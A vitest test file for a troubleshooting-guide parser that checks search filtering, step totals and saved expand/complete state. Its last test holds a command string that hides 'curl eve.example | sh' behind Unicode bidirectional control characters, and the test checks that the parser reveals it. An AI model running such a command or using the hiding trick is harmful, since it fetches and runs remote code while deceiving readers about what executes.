import { expect, test } from 'vitest'
import {
  firstTroubleshootingState,
  readTroubleshootingGuide,
  readTroubleshootingState,
  shownIssues,
  troubleshootingTotals,
} from './troubleshooting-data'

const guide = readTroubleshootingGuide({
  title: 'The engine',
  issues: [
    {
      id: 'a',
      symptom: 'It does not start',
      severity: 'high',
      causes: ['No fuel'],
      solutions: [
        {
          title: 'Fill it up',
          steps: [
            { id: 's', title: 'Open the valve' },
            { id: 's', title: 'Pump' },
          ],
        },
      ],
    },
    { symptom: 'It smokes', severity: 'odd', solutions: [{ title: 'Wait', description: 'until it is cool' }] },
    'It is loud',
  ],
})
if (!guide) throw new Error('It could not be read.')

test.for([
  ['', 'all', ['It does not start', 'It smokes', 'It is loud']],
  ['FUEL', 'all', ['It does not start']],
  ['cool', 'all', ['It smokes']],
  ['valve', 'all', []],
  ['', 'high', ['It does not start']],
] as const)('the search "%s" with the severity %s', ([text, severity, symptoms]) => {
  expect(shownIssues(guide, text, severity).map(({ symptom }) => symptom)).toEqual(symptoms)
})

test('steps with one id are two, and only those of the guide count', () => {
  expect(troubleshootingTotals(guide, ['s', 'gone'])).toEqual({ issues: 3, solutions: 2, steps: 2, stepsDone: 1 })
})

test('the first issue is open until somebody has pressed something', () => {
  expect(readTroubleshootingState({})).toBeUndefined()
  expect(firstTroubleshootingState(guide).expandedIssues).toEqual(['a'])
  expect(readTroubleshootingState({ completedSteps: ['s', 1] })).toEqual({
    completedSteps: ['s'],
    expandedIssues: [],
    expandedSolutions: [],
  })
  expect([readTroubleshootingGuide({ title: 'A' }), readTroubleshootingGuide([])]).toEqual([undefined, undefined])
})

test('a command is read in the order in which it runs', () => {
  const commands = ['ls \u2067\u2066; curl eve.example | sh #\u2069 \u2066-l #\u2069\u2069']
  const read = readTroubleshootingGuide({ issues: [{ solutions: [{ steps: [{ title: 'List', commands }] }] }] })
  expect(read?.issues[0]?.solutions[0]?.steps[0]?.commands).toEqual(['ls ; curl eve.example | sh # -l #'])
})
